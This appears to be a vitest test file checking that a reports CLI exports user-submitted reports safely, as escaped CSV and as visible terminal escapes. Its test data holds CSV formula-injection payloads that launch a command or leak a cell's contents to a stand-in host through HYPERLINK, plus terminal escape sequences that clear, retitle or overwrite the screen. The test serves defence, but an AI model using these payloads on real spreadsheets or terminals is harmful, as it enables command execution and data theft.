// What users wrote in their reports, on its way to an operator's spreadsheet or terminal.
import { execFile } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { promisify } from 'node:util';
import { afterAll, describe, expect, it } from 'vitest';
import { parseCsv, restoredFormula } from '../import/hadith-format';
import { SqliteServiceStore } from '../service-store';
import { REPO_ROOT } from '../settings';
import type { StoredReport } from '../store';
import { reportsCsv, reportsText } from './reports-cli';

const tmp = mkdtempSync(join(tmpdir(), 'kalvoro-reports-output-'));
afterAll(() => rmSync(tmp, { recursive: true, force: true }));

const FORMULAS = [
  ['a command', "=cmd|' /C calc'!A0"],
  ['a link', '=HYPERLINK("http://contoh.test/?d="&A1,"Klik")'],
  ['a plus', '+1+cmd|" /C calc"!A0'],
  ['a minus', '-2+3'],
  ['an at sign', '@SUM(1+1)*cmd|" /C calc"!A0'],
  ['a tab first', '\t=1+1'],
  ['a carriage return first', '\r=1+1'],
  ['an apostrophe already first', "'=1+1"],
] as const;

const ESCAPES = [
  ['clear the screen', 'sebelum\u001b[2J\u001b[Hselepas'],
  ['retitle the window', '\u001b]0;tetingkap palsu\u0007teks'],
  ['a hidden link', '\u001b]8;;http://contoh.test/\u001b\\pautan\u001b]8;;\u001b\\'],
  ['overwrite the line before', 'baris\u001b[1A\u001b[2Kditimpa\rawal'],
  ['a one-byte control sequence', '\u009b31mmerah'],
  ['a backspace and a bell', 'ab\b\u0007c'],
] as const;

function report(fields: Partial<StoredReport>): StoredReport {
  return {
    id: 1,
    hadithId: 'h1',
    email: 'a@contoh.test',
    reason: 'Salah ejaan',
    description: 'Teks',
    receivedAt: '2024-03-01T00:00:00.000Z',
    handledAt: null,
    ...fields,
  };
}

// Control characters a terminal acts on; a line break between reports is the tool's own.
// eslint-disable-next-line no-control-regex -- looking for control characters is the point
const RAW_CONTROL = /[\u0000-\u0009\u000B-\u001F\u007F-\u009F]/;

describe('reports as CSV', () => {
  it.each(FORMULAS)('write %s as text a spreadsheet will not run, read back exactly', (_, text) => {
    const csv = reportsCsv([report({ hadithId: text, email: text, reason: text, description: text })]);
    const [, row] = parseCsv(csv);
    const cells = row.cells.map((c) => c.value);
    for (const i of [1, 2, 3, 4]) {
      expect(cells[i].startsWith("'")).toBe(true);
      expect(restoredFormula(cells[i])).toBe(text);
    }
  });

  it('leaves ordinary texts as they are', () => {
    const csv = reportsCsv([report({ description: "Nombor 5-6, e-mel a@b dan 'petikan'" })]);
    expect(parseCsv(csv)[1].cells[4].value).toBe("Nombor 5-6, e-mel a@b dan 'petikan'");
  });
});

describe('reports on a terminal', () => {
  it.each(ESCAPES)('show an attempt to %s as visible escapes', (_, text) => {
    const out = reportsText([report({ hadithId: text, email: text, reason: text, description: text })]);
    expect(out).not.toMatch(RAW_CONTROL);
    expect(out.split('\n')).toHaveLength(4); // two lines for the report, the ending and nothing more
    // Nothing the user wrote is lost: every printable run is still there.
    for (const part of text.split(new RegExp(RAW_CONTROL, 'g')).filter(Boolean)) expect(out).toContain(part);
  });

  it('writes an escape as \\x1B, so the operator sees what was sent', () => {
    const out = reportsText([report({ description: 'a\u001b[2Jb\u009bc' })]);
    expect(out).toContain('a\\x1B[2Jb\\x9Bc');
  });
});

describe('npm run reports', () => {
  const run = promisify(execFile);
  it('prints hostile reports inert, as text and as CSV', async () => {
    const db = join(tmp, 'reports.db');
    const data = SqliteServiceStore.open(db);
    for (const [, text] of [...ESCAPES, ...FORMULAS])
      await data.addReport({ hadithId: 'h1', email: 'a@contoh.test', reason: text, description: text });
    await data.close();
    const tsx = join(REPO_ROOT, 'node_modules', '.bin', 'tsx');
    const cli = join(REPO_ROOT, 'server', 'admin', 'reports-cli.ts');
    const env = { ...process.env, KALVORO_DATABASE_URL: '' };
    const text = await run(tsx, [cli, '--db', db], { env });
    expect(text.stdout).not.toMatch(RAW_CONTROL);
    expect(text.stdout.match(/^#\d+ /gm)).toHaveLength(ESCAPES.length + FORMULAS.length);
    const csv = await run(tsx, [cli, '--db', db, '--csv'], { env });
    const rows = parseCsv(csv.stdout).slice(1);
    expect(rows).toHaveLength(ESCAPES.length + FORMULAS.length);
    for (const row of rows) expect(row.cells.map((c) => c.value).join('')).not.toMatch(/(^|,)[=+\-@\t\r]/);
    const formulaCells = rows.map((r) => r.cells[4].value).filter((v) => /^'+[=+\-@\t\r]/.test(v));
    expect(formulaCells).toHaveLength(FORMULAS.length);
  });
});
